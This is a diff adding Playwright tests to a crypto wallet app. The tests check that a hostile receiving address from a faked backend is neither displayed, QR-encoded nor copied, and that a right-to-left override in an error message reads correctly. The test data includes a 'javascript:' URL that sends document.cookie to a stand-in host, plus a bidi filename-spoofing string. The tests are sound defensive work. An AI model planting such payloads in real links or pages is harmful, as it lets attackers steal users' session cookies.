@@ -171,6 +171,63 @@ test.describe('deposit', () => {
   });
 });
 
+/**
+ * Makes the backend hand the account's asset `id` with another receiving address, in the list
+ * and on its own, as a broken or hostile backend would.
+ */
+async function serveAddress(account: Account, id: number, address: string): Promise<void> {
+  const headers = { Authorization: `Bearer ${account.token}` };
+  const list = (await (await fetch(`${e2e.backendUrl}/api/v1/assets`, { headers })).json()) as {
+    id: number;
+    admin_address: string;
+  }[];
+  const changed = list.map((asset) =>
+    asset.id === id ? { ...asset, admin_address: address } : asset,
+  );
+  const rule = { method: 'GET', times: 20, status: 200, user: account.email };
+  await addFault('backend', { ...rule, path: '/api/v1/assets', body: changed });
+  await addFault('backend', {
+    ...rule,
+    path: `/api/v1/assets/${id}`,
+    body: changed.find((asset) => asset.id === id),
+  });
+}
+
+test.describe('what the backend sends, shown safely', () => {
+  test('a receiving address "javascript:…" is neither shown, encoded nor copied', async ({
+    page,
+  }) => {
+    const account = await readyAccount();
+    const id = (await assetIds(account)).BTC!;
+    const hostile = 'javascript:fetch("https://elsewhere.example/"+document.cookie)';
+    await serveAddress(account, id, hostile);
+    await signIn(page, account);
+    await page.goto(`${e2e.appUrl}/coins/${id}/deposit`);
+    await expect(page.getByText('Receive BTC', { exact: true })).toBeVisible();
+    await expect(
+      page.getByText('The receiving address cannot be shown. Please contact support.', {
+        exact: true,
+      }),
+    ).toBeVisible();
+    await expect(page.getByText(hostile)).toHaveCount(0);
+    await expect(page.getByTestId('deposit-qr')).toHaveCount(0);
+    await expect(button(page, 'COPY')).toHaveCount(0);
+  });
+
+  test('a refusal with a right-to-left override reads in its own order', async ({ page }) => {
+    const { account } = await openTransfer(page, 'BTC', 'Send');
+    await addFault('backend', {
+      path: '/api/v1/withdraw',
+      method: 'POST',
+      status: 400,
+      body: { message: 'Refused: \u202Etxt.exe' },
+      user: account.email,
+    });
+    await askWithdrawal(page, { quantity: '100', address: 'bc1qexternal0address' });
+    await closeDialog(page, { title: 'Error', text: 'Refused: txt.exe' });
+  });
+});
+
 test.describe('withdrawal', () => {
   test('the checks: both messages when empty, the minimum for 50, nothing sent', async ({
     page,
@@ -258,4 +315,14 @@ test('screens of the transfer screens @screens', async ({ page }) => {
   await field(page, 'Quantity').fill('50');
   await button(page, 'CONTINUE').click();
   await saveScreen(page, 'withdraw');
+});
+
+test('screens of the Receive screen without a usable address @screens', async ({ page }) => {
+  const account = await readyAccount();
+  const id = (await assetIds(account)).BTC!;
+  await serveAddress(account, id, 'javascript:alert(1)');
+  await signIn(page, account);
+  await page.goto(`${e2e.appUrl}/coins/${id}/deposit`);
+  await expect(page.getByText('Receive BTC', { exact: true })).toBeVisible();
+  await saveScreen(page, 'deposit_no_address');
 });
